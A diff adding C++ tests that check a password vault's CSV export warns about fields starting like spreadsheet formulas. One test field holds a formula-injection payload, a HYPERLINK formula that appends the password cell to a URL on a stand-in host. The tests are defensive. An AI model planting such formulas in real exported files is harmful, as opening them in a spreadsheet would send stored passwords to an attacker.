@@ -703,6 +703,57 @@ TEST_F(CliPrueba, ExportacionQueNoSePuedeEscribirSeBorra) {
     EXPECT_FALSE(QFileInfo::exists(archivo(QStringLiteral("copia.csv"))));
 }
 
+struct CasoDeFormulas {
+    const char* nombre;
+    std::vector<Campos> entradas;
+    // The lines that end standard error; "" when none may be written.
+    QString aviso;
+};
+
+class ExportacionConFormulas : public CliPrueba, public ::testing::WithParamInterface<CasoDeFormulas> {};
+
+TEST_P(ExportacionConFormulas, CuentaLosCamposYElArchivoVuelveIgual) {
+    const CasoDeFormulas& caso = GetParam();
+    crearBoveda(caso.entradas);
+    const Resultado r = ejecutar({QStringLiteral("export"), QStringLiteral("copia.csv")});
+    EXPECT_EQ(r.codigo, 0) << r.errores.toStdString();
+    if (caso.aviso.isEmpty())
+        EXPECT_FALSE(r.errores.contains(QStringLiteral("hoja de cálculo"))) << r.errores.toStdString();
+    else
+        EXPECT_TRUE(r.errores.endsWith(caso.aviso)) << r.errores.toStdString();
+
+    // The file is exact: imported into a fresh vault and exported again, it comes back byte for byte.
+    const QByteArray copia = leerArchivo(archivo(QStringLiteral("copia.csv")));
+    QTemporaryDir otra;
+    ASSERT_TRUE(QDir().rename(datos(), otra.path() + QStringLiteral("/anterior")));
+    crearBoveda();
+    EXPECT_EQ(ejecutar({QStringLiteral("import"), QStringLiteral("copia.csv")}).codigo, 0);
+    EXPECT_EQ(entradas(), caso.entradas);
+    EXPECT_EQ(ejecutar({QStringLiteral("export"), QStringLiteral("otra.csv")}).codigo, 0);
+    EXPECT_EQ(leerArchivo(archivo(QStringLiteral("otra.csv"))), copia);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casos, ExportacionConFormulas,
+    ::testing::Values(
+        // Only the first character counts: inside a field, or after a space, a sign is no formula.
+        CasoDeFormulas{
+            "Ninguno", {{QStringLiteral("a=b"), QStringLiteral(" =1+1"), QStringLiteral("x-y@z"), {}, {}, {}, {}}}, {}},
+        CasoDeFormulas{"Uno",
+                       {{QStringLiteral("Banco"), {}, QStringLiteral("=1+1"), {}, {}, {}, {}}},
+                       QStringLiteral("Aviso: 1 campo empieza por =, +, - o @, como una fórmula.\n"
+                                      "No abra el archivo con una hoja de cálculo: una fórmula puede leer las "
+                                      "contraseñas.\n")},
+        CasoDeFormulas{"EnCadaColumna",
+                       {{QStringLiteral("=HYPERLINK(\"https://a.example/?\"&C2;\"pulse\")"),
+                         QStringLiteral("+34 600 000 000"), QStringLiteral("-clave-"), QStringLiteral("@ana"),
+                         QStringLiteral("=1"), QStringLiteral("- primera\n- segunda"), QStringLiteral("@Grupo")},
+                        {QStringLiteral("Normal"), QStringLiteral("luis"), QStringLiteral("+"), {}, {}, {}, {}}},
+                       QStringLiteral("Aviso: 8 campos empiezan por =, +, - o @, como una fórmula.\n"
+                                      "No abra el archivo con una hoja de cálculo: una fórmula puede leer las "
+                                      "contraseñas.\n")}),
+    [](const auto& info) { return std::string(info.param.nombre); });
+
 // --- Terminal ------------------------------------------------------------------------------------
 
 // The program on a pseudo-terminal of its own, as typed at a shell's prompt.
